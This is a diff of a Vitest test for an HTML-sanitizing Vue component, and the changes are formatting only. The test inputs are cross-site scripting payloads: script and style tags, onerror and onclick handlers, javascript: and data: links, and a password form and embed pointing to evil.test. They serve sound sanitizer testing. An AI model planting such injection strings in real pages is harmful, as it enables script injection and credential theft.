@@ -14,7 +14,9 @@ vi.mock('vant/es/icon/style/index', () => ({}))
 
 describe('htmlView', () => {
   let undoFixes: () => void
-  beforeAll(() => { undoFixes = installHappyDomFixes() })
+  beforeAll(() => {
+    undoFixes = installHappyDomFixes()
+  })
   afterAll(() => undoFixes())
 
   const render = (html: string | null) => mount(htmlView, { props: { html } }).element as HTMLElement
@@ -22,24 +24,21 @@ describe('htmlView', () => {
   it('strips scripts, style sheets, handlers, forms and script links, keeping text and pictures', () => {
     const el = render(
       '<p>装修<b>须知</b></p>' +
-      '<script>window.hacked = 1</script>' +
-      '<style>body { display: none }</style>' +
-      '<img src="https://cdn.test/a.png" onerror="window.hacked = 1" style="width:100%;height:auto;display:block;">' +
-      '<img src="data:image/png;base64,iVBORw0KGgo=">' +
-      '<a href="javascript:alert(1)">点我</a>' +
-      '<a href="data:text/html,<script>alert(1)</script>">数据</a>' +
-      '<a href="https://shop.test/x" target="_self" onclick="steal()">店铺</a>' +
-      '<form action="https://evil.test"><input name="pwd"></form>' +
-      '<embed src="https://evil.test/x.swf">',
+        '<script>window.hacked = 1</script>' +
+        '<style>body { display: none }</style>' +
+        '<img src="https://cdn.test/a.png" onerror="window.hacked = 1" style="width:100%;height:auto;display:block;">' +
+        '<img src="data:image/png;base64,iVBORw0KGgo=">' +
+        '<a href="javascript:alert(1)">点我</a>' +
+        '<a href="data:text/html,<script>alert(1)</script>">数据</a>' +
+        '<a href="https://shop.test/x" target="_self" onclick="steal()">店铺</a>' +
+        '<form action="https://evil.test"><input name="pwd"></form>' +
+        '<embed src="https://evil.test/x.swf">',
     )
     expect(el.querySelectorAll('script, style, form, embed')).toHaveLength(0)
     expect(el.innerHTML).not.toMatch(/onerror|onclick|javascript:|hacked/i)
 
     const imgs = el.querySelectorAll('img')
-    expect([...imgs].map((i) => i.getAttribute('src'))).toEqual([
-      'https://cdn.test/a.png',
-      'data:image/png;base64,iVBORw0KGgo=',
-    ])
+    expect([...imgs].map((i) => i.getAttribute('src'))).toEqual(['https://cdn.test/a.png', 'data:image/png;base64,iVBORw0KGgo='])
     expect(imgs[0].getAttribute('style')).toBe('width:100%;height:auto;display:block;')
 
     const links = [...el.querySelectorAll('a')]
